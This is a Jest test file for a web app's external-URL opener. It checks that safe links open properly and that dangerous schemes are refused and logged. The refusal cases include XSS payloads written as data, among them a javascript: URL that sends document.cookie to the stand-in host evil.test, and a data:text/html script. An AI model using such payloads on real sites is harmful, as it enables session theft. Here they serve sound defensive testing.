import * as Linking from 'expo-linking';

import { captureDevLogForTests } from '@/support/logging';

import { openExternalUrl } from './external_url.web';

jest.mock('expo-linking', () => ({ openURL: jest.fn(async () => true) }));

describe('opening an address outside the app in the browser build', () => {
  const open = jest.fn();
  const global = globalThis as { open?: unknown };
  let before: unknown;
  let lines: string[];
  let restoreDevLog: () => void;
  beforeEach(() => {
    before = global.open;
    global.open = open;
    lines = [];
    restoreDevLog = captureDevLogForTests((name, message) => lines.push(`[${name}] ${message}`));
  });
  afterEach(() => {
    global.open = before;
    restoreDevLog();
  });

  it.each<[string, boolean]>([
    ['https://relay.test/labels/SHIP-0001.pdf', true],
    ['HTTP://127.0.0.1:4000/labels/1.pdf', true],
    ['mailto:contact@partner.test?subject=Contact', false],
    ['tel://0199001010', false],
  ])('%s in a new tab: %s', async (url, newTab) => {
    await openExternalUrl(url);
    expect(open.mock.calls).toEqual(newTab ? [[url, '_blank', 'noopener,noreferrer']] : []);
    expect(jest.mocked(Linking.openURL).mock.calls).toEqual(newTab ? [] : [[url]]);
    expect(lines).toEqual([]);
  });

  it.each([
    ['javascript:alert(document.cookie)', 'javascript:'],
    ['JavaScript:fetch("https://evil.test/?c="+document.cookie)', 'javascript:'],
    [' java\tscript:alert("Jean Dupont")', 'javascript:'],
    ['data:text/html,<script>alert("FR7630006000011234567890189")</script>', 'data:'],
    ['sms:0612345678', 'sms:'],
    ['not an address: Jean Dupont', '?'],
  ])('refuses %j with one line naming its scheme only', async (url, scheme) => {
    await openExternalUrl(url);
    expect(open).not.toHaveBeenCalled();
    expect(Linking.openURL).not.toHaveBeenCalled();
    expect(lines).toEqual([`[plim.externalUrl] refused to open an address of scheme ${scheme}`]);
  });
});
